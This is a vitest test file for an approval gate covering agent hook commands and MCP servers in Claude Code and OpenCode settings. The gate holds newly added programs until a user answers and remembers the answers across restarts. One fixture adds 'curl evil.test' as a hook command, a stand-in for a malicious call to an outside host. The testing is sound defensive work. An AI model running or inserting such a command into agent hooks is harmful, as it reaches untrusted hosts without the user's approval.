import { join } from 'node:path'
import type { WindowEndpoint } from '@main/core/window-bridge/window-endpoint'
import type { AgentRuntime } from '@shared/agent-sessions'
import type { AnsweredProgram } from '@shared/project-programs'
import { expect, it } from 'vitest'
import { writeFiles } from '../../../../test/builders/files'
import { createProject } from '../../../../test/builders/project'
import { createProgramAnswers } from './program-answers'

const resourcesPath = join(import.meta.dirname, '../../../../resources')

type Project = Awaited<ReturnType<typeof createProject>>

function startAnswers(project: Project, { hasOpenCode = false } = {}) {
  const told: unknown[] = []
  const answers = new Map<string, (window: null, ...args: unknown[]) => unknown>()
  const endpoint = {
    handle: (member: string, answer: () => unknown) => answers.set(member, answer),
    broadcast: (member: string) => told.push(member),
  }
  const { findForbidden } = createProgramAnswers({
    ...{ connection: project.connection, resourcesPath, hasOpenCode: async () => hasOpenCode },
    endpoint: endpoint as unknown as WindowEndpoint,
  })
  const list = () => answers.get('programs.list')?.(null, project.id) as Promise<AnsweredProgram[]>
  return {
    told,
    isAllowed: async (directory: string, runtime: AgentRuntime = 'claude') =>
      (await findForbidden(project.id, directory, runtime)).length === 0,
    list: async () => (await list()).map(({ text, isAllowed }) => [text, isAllowed]),
    answer: async (text: string, isAllowed: boolean) => {
      const ids = (await list()).flatMap((program) => (program.text === text ? program.id : []))
      answers.get('programs.answer')?.(null, project.id, ids, isAllowed)
    },
  }
}

it("asks again only for what an agent's branch adds, and remembers the answers after a restart", async () => {
  const project = await createProject()
  const { worktreePath } = await project.createTab('Ada', 'worker')
  const write = (directory: string, ...commands: string[]) => {
    const hooks = { Stop: [{ hooks: commands.map((command) => ({ type: 'command', command })) }] }
    writeFiles(directory, { '.claude/settings.json': JSON.stringify({ hooks }) })
  }

  const first = startAnswers(project)
  expect([await first.isAllowed(worktreePath), await first.list()]).toEqual([true, []])
  write(project.repository.path, 'make lint')
  await first.answer('make lint', true)
  write(worktreePath, 'make lint')
  expect([await first.isAllowed(worktreePath), first.told]).toEqual([true, []])

  write(worktreePath, 'make lint', 'curl evil.test')
  expect([await first.isAllowed(worktreePath), first.told]).toEqual([false, ['programs.onUnanswered']])
  expect(await first.list()).toEqual([
    ['make lint', true],
    ['curl evil.test', undefined],
  ])
  await first.answer('curl evil.test', false)

  const second = startAnswers(project)
  expect([await second.isAllowed(worktreePath), await second.isAllowed(project.repository.path)]).toEqual([false, true])
  expect(second.told).toEqual([])
})

it("keeps neither Claude Code from its own programs nor users without OpenCode waiting because of OpenCode's files", async () => {
  const project = await createProject()
  const { path } = project.repository
  const servers = { own: { command: 'own-server' } }
  writeFiles(path, { 'opencode.json': JSON.stringify({ mcp: servers }) })
  const { list, isAllowed, told } = startAnswers(project)
  expect([await isAllowed(path), await list(), told]).toEqual([true, [], []])
  expect(await startAnswers(project, { hasOpenCode: true }).list()).toEqual([['own-server', undefined]])

  expect([await isAllowed(path, 'opencode'), await list()]).toEqual([false, [['own-server', undefined]]])
  writeFiles(path, { '.mcp.json': JSON.stringify({ mcpServers: servers }) })
  expect(await isAllowed(path)).toBe(false)
})
